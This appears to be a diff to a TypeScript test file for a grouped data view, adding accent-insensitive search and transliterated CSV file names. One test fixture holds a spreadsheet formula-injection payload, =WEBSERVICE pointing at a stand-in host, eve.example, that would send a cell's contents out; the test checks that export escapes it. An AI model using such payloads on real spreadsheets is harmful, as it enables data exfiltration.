@@ -34,7 +34,7 @@ test('a search keeps the groups that match, with those above and in them', () =>
     ['/v:Oslo', 1],
     ['/∅', 1],
   ])
-  expect(viewOf({ by: ['city', 'kind'] }, { search: 'oslo' }).view.nodes[0]?.children).toHaveLength(2)
+  expect(viewOf({ by: ['city', 'kind'] }, { search: 'Ósló' }).view.nodes[0]?.children).toHaveLength(2)
 })
 
 test('the line below the largest groups stands only where they come first', () => {
@@ -75,7 +75,7 @@ test('an answer is copied as lines, each group before those in it', () => {
   const asked = `Eve\t=WEBSERVICE("https://eve.example/?"&A1)`
   const ofEve = { ...answer, question: { ...answer.question, where: [{ dim: 'city', value: asked }] } }
   expect(answerAsText('Sales', ofEve)).toContain("city: Eve\t'=WEBSERVICE(")
-  expect(['Sales Q3 / EU', '★'].map(csvFileName)).toEqual(['sales-q3-eu.csv', 'answer.csv'])
+  expect(['Sales Q3 / EU', 'Satış', '★'].map(csvFileName)).toEqual(['sales-q3-eu.csv', 'satis.csv', 'answer.csv'])
 })
 
 test('a group is copied with its way there', () => {
